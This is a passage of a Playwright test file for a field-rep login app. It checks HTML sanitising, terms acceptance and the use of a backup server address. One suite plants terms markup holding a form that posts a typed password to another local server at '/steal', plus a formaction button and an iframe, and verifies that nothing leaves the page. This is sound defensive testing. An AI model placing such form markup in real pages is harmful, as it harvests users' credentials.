        escaped: attr('esc', 'style'),
        sheet: host.querySelector('style')?.textContent ?? '',
        link: attr('link', 'href'),
      };
      // What stays of a style is the declarations that load nothing (a sheet's rules put under the markup's box).
      const loads = (css: string | null) => /url\(|@import/.test(css ?? '');
      // Replaces the two long CSS texts by true or false, so the comparison does not hang on how
      // the browser writes out the rest. Both expressions are worked out before anything is
      // assigned, so they still read the texts. The sheet must also start with its own rule placed
      // under the markup's box.
      Object.assign(result, {
        style: !loads(result.style) && /^color: red;/.test(result.style ?? ''),
        sheet: !loads(result.sheet) && result.sheet.startsWith('[data-ksn-server-markup] :is(.own) { color: blue; }'),
      });
      host.remove();
      return result;
    }, away);
    // The context is shared with the other cases, so the listener is taken off again.
    context.off('request', watch);
    expect(kept).toEqual({
      far: null,
      set: null,
      near: 'own.png',
      inline: 'data:image',
      background: null,
      poster: null,
      svg: null,
      style: true,
      escaped: null,
      sheet: true,
      link: `${away}/terms`,
    });
    expect(requested).toEqual([]);
  });

  it('keeps a link that opens a new window, cut off from the app', async () => {
    // The markup has no rel of its own. With noopener the new window gets no handle on the app's
    // window, and noreferrer keeps the app's address out of the request.
    const rel = await page.evaluate(() => {
      const host = document.createElement('div');
      (window as any).__setServerHtml(host, '<a href="https://example.com/terms" target="_blank">full terms</a>');
      return [
        host.querySelector('a')?.getAttribute('href'),
        host.querySelector('a')?.getAttribute('target'),
        host.querySelector('a')?.getAttribute('rel'),
      ];
    });
    expect(rel).toEqual(['https://example.com/terms', '_blank', 'noopener noreferrer']);
  });
});

/** Terms replies that ask for no acceptance: the rep signs in without the terms block. */
describe('a company whose terms need no acceptance', () => {
  let site: SiteSession;
  let page: Page;

  // Only the company is logged in here. No rep ever gets in during this suite, so each row meets
  // the login page with its login name field still showing.
  beforeAll(async () => {
    site = await openSite();
    page = await site.newPage();
    await page.goto(site.pageUrl('CompanyLogin.html'));
    await waitForPageReady(page);
    await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
    await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
    await page.click('#login-button');
    await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
    await opened(page, 'index.html');
  });
  afterAll(async () => site?.close());

  it.each([
    ['no terms (null)', { Success: true, Result: null }],
    ['no terms (empty)', { Success: true, Result: '' }],
    ['a reply that says Success false, whatever it holds', { Success: false, Result: '<p>Terms of another company</p>' }],
  ])('%s: the block stays hidden and the sign-in goes to the server', async (_case, reply) => {
    // Set before the page is opened, because the login page asks for the terms while it loads. The
    // next row's reply takes the place of this one.
    site.double.override('/DravixAutoUpdate/General/GetCompanyTsAndCs', () => reply);
    await page.goto(site.pageUrl('index.html'));
    await waitForPageReady(page);
    await overlayGone(page);
    expect(await page.locator('#companyTsAndCs').isVisible()).toBe(false);
    expect(await page.locator('#login-button').isVisible()).toBe(true);
    await page.fill('#username', SAMPLE_SIGN_IN.loginName);
    // A wrong password is enough to show that the terms no longer stand in the way. A right one
    // would store the rep and hide the login name field the next row has to fill.
    await page.fill('#password', 'not-the-password');
    await page.click('#login-button');
    // Past the terms check: the server refuses the wrong password.
    await expectAlert(page, 'Incorrect User Details');
    expect(site.double.requestsTo('General/ValidateSetup').length).toBeGreaterThan(0);
  });
});

/** A port on loopback that nothing listens on. */
async function closedPort(): Promise<number> {
  // Asking for port 0 lets the system pick a free one. The number is read while the probe still
  // listens, since a closed server has no address any more, and closing it makes connections to
  // that port be refused.
  const probe = createServer();
  await new Promise<void>((ready) => probe.listen(0, '127.0.0.1', ready));
  const { port } = probe.address() as AddressInfo;
  await new Promise((closed) => probe.close(closed));
  return port;
}

/**
 * Expects the two messages of an unreachable server, where "Not connected" takes the place of an
 * error status. Afterwards company login is still open with its backup address field showing, and
 * callers rely on that.
 */
async function companyLoginFails(page: Page): Promise<void> {
  await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
  await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
  await page.click('#login-button');
  await expectAlert(page, 'In WCF Service Get Data General/GetCompanyWCFDetails- Error:Not connected');
  await expectAlert(page, 'Error contacting server. Please specify a backup URL or try again.');
}

/**
 * The configured login server is down for good: the rep types the address of another one
 * (as people write it, with or without its path) and goes on through the terms to the home
 * screen, all on that server.
 */
describe('the backup address when the configured login server is down', () => {
  let site: SiteSession;
  let servers: ServerDouble;
  let deadAddress: string;

  beforeAll(async () => {
    site = await openSite({ sample: false, announceLoginServer: false });
    servers = await startServer();
    deadAddress = `http://127.0.0.1:${await closedPort()}`;
  });
  afterAll(async () => {
    await site?.close();
    await servers?.close();
  });

  // The rows hold functions because the table is read before beforeAll has started the server,
  // when there is no address yet. The second adds the path and a closing slash. Both must lead to
  // the same request paths, so the page has to bring what was typed into one form.
  it.each([
    ['the base address', (url: string) => url],
    ['the address with "/DravixAutoUpdate"', (url: string) => `${url}/DravixAutoUpdate/`],
  ])('typed as %s, logs the company in; the terms and the sign-in then use it until the rep is in', async (_case, typed) => {
    // A new context for each row has its own empty storage, so both rows start as a new device and
    // nothing of the first row's backup address remains for the second.
    const context = await site.browser.newContext({ viewport: { width: 390, height: 844 } });
    try {
      await context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(deadAddress)} };`);
      servers.requests.length = 0;
      const page = await context.newPage();
      await page.goto(site.pageUrl('index.html'));
      await opened(page, 'CompanyLogin.html');
      await companyLoginFails(page);
      await page.fill('#backup-url', typed(servers.url));
      await page.click('#login-button');
      await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
      await opened(page, 'index.html');
      await overlayGone(page);

      // The terms came from the backup server and must really be accepted.
      await expect.poll(() => page.locator('#tsAndCsAcceptance').isVisible()).toBe(true);
      await page.fill('#username', SAMPLE_SIGN_IN.loginName);
      await page.fill('#password', SAMPLE_SIGN_IN.password);
      await page.check('#companyTsAndCsCB');
      await page.click('#login-button');
      await opened(page, 'Main.html');
      // Exactly these two went to the login server at the typed address. The filter drops the
      // company's own operations, which the same double answers.
      expect(operations(servers).filter((o) => o.startsWith('POST login:'))).toEqual([
        'POST login:General/GetCompanyWCFDetails',
        'POST login:General/GetCompanyTsAndCs',
      ]);
      // The typed address lasts only until the rep is in. The company login below proves it in use
      // as well as in storage.
      expect(await page.evaluate(() => localStorage.getItem('backupLoginServerURLKey'))).toBeNull();

      // A new company login starts from the configured server again.
      await page.goto(site.pageUrl('CompanyLogin.html'));
      await waitForPageReady(page);
      await companyLoginFails(page);
      // Still the one request from the first login: the second company login failed at the
      // configured address and never reached the working server.
      expect(servers.requestsTo('General/GetCompanyWCFDetails')).toHaveLength(1);
    } finally {
      await context.close();
    }
  });
});

/**
 * Terms whose markup holds a form that would post what the rep types to another site: on both
 * platforms nothing is sent anywhere and the page stays, and the text and its formatting show.
 */
describe.each([
  { label: 'web site', open: () => openSite() },
  { label: 'packaged app', open: () => openApp() },
])('terms holding a form, in the $label', ({ label, open }) => {
  let session: SiteSession | AppSession;
  let elsewhere: Server;
  let elsewhereAddress: string;
  // Created once for each platform, because the function given to describe.each runs for each row.
  // What one platform sends cannot be blamed on the other.
  const heard: string[] = [];

  beforeAll(async () => {
    // Writes down whatever arrives, then answers, so a request that did get out would finish
    // normally and be seen in the list instead of hanging.
    elsewhere = createServer((req, res) => {
      heard.push(`${req.method} ${req.url}`);
      res.end('got it');
    });
    await new Promise<void>((ready) => elsewhere.listen(0, '127.0.0.1', ready));
    elsewhereAddress = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
    session = await open();
    // Set after the other server listens, because the form, its button and the frame carry that
    // server's port in their addresses. Each has a path of its own, so an entry in the list tells
    // which of them got out.
    session.double.sample!.company.data.company.termsHtml =
      '<h3>Terms of use</h3><p>Data stays <strong>confidential</strong>.</p>' +
      `<form action="${elsewhereAddress}/steal" method="post"><p>Confirm with your password:</p>` +
      '<input type="password" name="pw" value="typed here"><button type="submit">Confirm</button>' +
      `<button formaction="${elsewhereAddress}/formaction">Also</button></form>` +
      `<iframe src="${elsewhereAddress}/frame"></iframe><p>Last line.</p>`;
    await session.context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(session.double.url)} };`);
  });
  afterAll(async () => {
    await session?.close();
    await new Promise((closed) => elsewhere?.close(closed));
  });

  it('shows the text and its formatting, and nothing in them posts anything or leaves the page', async () => {
    const page = await session.newPage();
    await page.goto(session.pageUrl('CompanyLogin.html'));
    await waitForPageReady(page);
    for (const other of page.context().pages()) if (other !== page) await other.close();
    await page.bringToFront();
    await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
    await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
    await page.click('#login-button');
    await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
    await opened(page, 'index.html');
    await overlayGone(page);
    await page.click('#viewTsAndCs');
    const terms = page.locator('#tsAndCsDialog[open]');
    await terms.waitFor();
    // The label becomes part of the file name, for example "web-site-terms-with-form-390.png".
    // Only the first space is replaced, which is enough for labels of two words.
    await shot(page, `${label.replace(' ', '-')}-terms-with-form`);
    expect(await terms.locator('h3').innerText()).toBe('Terms of use');
    expect(await terms.locator('strong').innerText()).toBe('confidential');
    expect(await terms.innerText()).toMatch(/Confirm with your password:[\s\S]*Last line\./);
    // The dialog's own close button is the one control allowed to remain. The text inside the form
    // was matched just before, so the form element must go while its paragraph stays.
    expect(await terms.locator('form, input, button:not(#tsAndCsClose), select, textarea, iframe, [action], [formaction]').count()).toBe(0);

    // Even a form the page itself submitted natively would go nowhere: the policy forbids it.
    await page.evaluate((address) => {
      // This form is built by script and never passes the cleaning. The click would post to the
      // button's address and submit() to the form's own; submit() raises no submit event, so no
      // handler of the page could stop it.
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${address}/native`;
      const field = document.createElement('input');
      field.name = 'pw';
      field.value = 'typed here';
      const button = document.createElement('button');
      button.formAction = `${address}/native-button`;
      form.append(field, button);
      document.body.append(form);
      button.click();
      form.submit();
    }, elsewhereAddress);
    // Waits for something that must not happen, so there is no event to wait for. Half a second
    // gives a request time to reach the local server.
    await page.waitForTimeout(500);
    expect(page.url()).toMatch(/index\.html$/);
    expect(await page.evaluate(() => document.documentElement.dataset.pageReady)).toBe('true');
    expect(heard).toEqual([]);
    // The double is checked too, in case one of these paths was requested from it instead of from
    // the other server.
    expect(session.double.requests.filter((r) => /steal|native|formaction|frame/.test(r.path))).toEqual([]);
  });
});
